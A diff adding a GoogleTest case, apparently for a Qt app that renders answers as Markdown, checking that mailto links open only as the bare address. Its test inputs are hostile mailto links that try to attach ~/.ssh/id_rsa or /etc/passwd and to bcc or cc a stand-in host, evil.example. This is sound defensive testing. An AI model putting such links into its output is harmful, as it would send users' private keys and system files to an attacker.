@@ -47,6 +47,30 @@ TEST(AnswerLinksTest, OnlyWebAndMailLinksInAnAnswerOpen) {
   EXPECT_EQ(catcher.opened, (QStringList{"https://example.com/a", "mailto:ada@example.com"}));
 }
 
+// A mail link's fields reach the mail program: "attach=" names a local file to send, "bcc=" a
+// hidden recipient. Only the address itself is handed over.
+TEST(AnswerLinksTest, AMailLinkOpensAsTheBareAddress) {
+  const struct {
+    const char* link;
+    const char* opened;
+  } cases[] = {
+      {"mailto:a@b.c?attach=/home/u/.ssh/id_rsa", "mailto:a@b.c"},
+      {"mailto:a@b.c?subject=Hi&bcc=x@evil.example&body=Send%20the%20key", "mailto:a@b.c"},
+      {"MAILTO:a@b.c?Attachment=%2Fetc%2Fpasswd#frag", "mailto:a@b.c"},
+      {"mailto:a@b.c,d@e.f?cc=x@evil.example", "mailto:a@b.c,d@e.f"},
+      {"mailto:a%40b.c?attach=/x", "mailto:a%40b.c"},
+      {"mailto:ada@example.com", "mailto:ada@example.com"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.link);
+    LinkCatcher catcher;
+    MarkdownText answer(QStringLiteral("Write to [us](%1).").arg(QString::fromLatin1(c.link)));
+    ASSERT_EQ(answer.blockLabels().size(), 1u);
+    emit answer.blockLabels().front()->linkActivated(QString::fromLatin1(c.link));
+    EXPECT_EQ(catcher.opened, QStringList{QString::fromLatin1(c.opened)});
+  }
+}
+
 // The trace address is built from the router address, which may name any scheme: the decision
 // row of the bar and of the window opens it only as a web address.
 TEST(AnswerLinksTest, TheTraceLinkOpensOnlyAWebAddress) {
